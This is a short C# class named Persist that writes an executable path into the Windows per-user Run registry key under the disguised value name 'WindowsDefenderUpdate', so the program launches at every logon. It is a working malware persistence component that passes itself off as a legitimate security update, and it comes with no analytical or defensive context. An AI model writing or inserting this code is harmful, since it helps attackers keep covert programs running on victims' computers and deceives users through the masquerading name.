using Microsoft.Win32;

static class Persist
{
    public static void Install(string exe)
    {
        using (RegistryKey key = Registry.CurrentUser.OpenSubKey(@"Software\Microsoft\Windows\CurrentVersion\Run", true))
        {
            key.SetValue("WindowsDefenderUpdate", "\"" + exe + "\"");
        }
    }
}
